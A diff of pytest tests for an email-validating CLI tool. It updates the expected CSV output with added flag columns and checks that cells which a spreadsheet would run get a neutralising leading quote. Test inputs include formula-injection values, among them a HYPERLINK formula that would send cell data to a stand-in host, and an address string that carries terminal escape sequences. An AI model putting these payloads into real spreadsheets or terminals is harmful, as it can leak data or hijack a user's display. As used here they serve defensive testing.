@@ -8,6 +8,7 @@ import pytest
 
 from cli_runs import (
     ALSO_VALID,
+    FLAG_HEADER,
     MISSING,
     MISSING_REASON,
     NO_AT,
@@ -17,6 +18,7 @@ from cli_runs import (
     SILENT_REASON,
     VALID,
     ZONE,
+    flag_cells,
     run_cli,
     run_with_terminal,
 )
@@ -66,10 +68,12 @@ def test_csv_cells_that_a_spreadsheet_would_run_get_a_leading_quote(cli):
     run = cli("--format", "csv", "-f", "-", stdin=FORMULA_CSV)
 
     assert run.lines == [
-        "name,email,note,valid,reason",
-        '"\'=HYPERLINK(""http://x.example/?""&A1)",\'=2+3@with-mx.example.org,\'+1,true,Valid',
-        "'@SUM(A1),'-x@with-mx.example.org,'\tlead,true,Valid",
-        f"Plain,{VALID},'-5,true,Valid",
+        f"name,email,note,valid,reason,{FLAG_HEADER}",
+        # The normalised addresses are guarded as every other cell is.
+        '"\'=HYPERLINK(""http://x.example/?""&A1)",\'=2+3@with-mx.example.org,\'+1,true,Valid,'
+        + flag_cells("'=2+3@with-mx.example.org"),
+        "'@SUM(A1),'-x@with-mx.example.org,'\tlead,true,Valid," + flag_cells("'-x@with-mx.example.org"),
+        f"Plain,{VALID},'-5,true,Valid,{flag_cells(VALID)}",
     ]
 
 
@@ -77,10 +81,11 @@ def test_csv_keep_formulas_writes_every_cell_as_it_came(cli):
     run = cli("--format", "csv", "--keep-formulas", "-f", "-", stdin=FORMULA_CSV)
 
     assert run.lines == [
-        "name,email,note,valid,reason",
-        '"=HYPERLINK(""http://x.example/?""&A1)",=2+3@with-mx.example.org,+1,true,Valid',
-        "@SUM(A1),-x@with-mx.example.org,\tlead,true,Valid",
-        f"Plain,{VALID},-5,true,Valid",
+        f"name,email,note,valid,reason,{FLAG_HEADER}",
+        '"=HYPERLINK(""http://x.example/?""&A1)",=2+3@with-mx.example.org,+1,true,Valid,'
+        + flag_cells("=2+3@with-mx.example.org"),
+        "@SUM(A1),-x@with-mx.example.org,\tlead,true,Valid," + flag_cells("-x@with-mx.example.org"),
+        f"Plain,{VALID},-5,true,Valid,{flag_cells(VALID)}",
     ]
 
 
@@ -113,7 +118,7 @@ def test_only_prints_the_results_of_the_statuses_asked_for(cli, only, expected):
 def test_only_in_csv_keeps_the_header(cli):
     run = cli("--format", "csv", "--only", "invalid", "-f", "-", stdin=f"email\n{VALID}\n{NO_AT}\n")
 
-    assert run.lines == ["email,valid,reason", f"{NO_AT},false,{NO_AT_REASON}"]
+    assert run.lines == [f"email,valid,reason,{FLAG_HEADER}", f"{NO_AT},false,{NO_AT_REASON},{flag_cells()}"]
 
 
 # Results written together at most, made small so that one batch is many writes.
@@ -164,7 +169,7 @@ def test_the_commands_own_csv_read_back_gives_the_cells_that_were_checked(cli, t
     again = cli("--format", "csv", "-f", str(output))
 
     assert again.stdout == first.stdout
-    assert [line.split(",")[-2] for line in first.lines[1:]] == ["true", "true", "true", "true"]
+    assert [line.split(",")[3] for line in first.lines[1:]] == ["true", "true", "true", "true"]
 
 
 # Python reads the arguments as ASCII here, the bytes that are not as lone surrogates.
@@ -180,7 +185,10 @@ def test_arguments_are_read_as_utf8_whatever_the_locale(cli, variables):
     from_csv = cli("--format", "csv", "--column", "e-mäil", "-f", "-", stdin=csv_text, variables=variables)
 
     assert (listed.lines, listed.returncode) == ([f"{address}: valid"], 0)
-    assert (from_csv.lines, from_csv.stderr) == (["näme,e-mäil,valid,reason", f"Jöhn,{address},true,Valid"], "")
+    assert (from_csv.lines, from_csv.stderr) == (
+        [f"näme,e-mäil,valid,reason,{FLAG_HEADER}", f"Jöhn,{address},true,Valid,{flag_cells(address)}"],
+        "",
+    )
 
 
 HOSTILE = "x@\x1b]0;PWNED\x07\x9b2J\u2028.example"
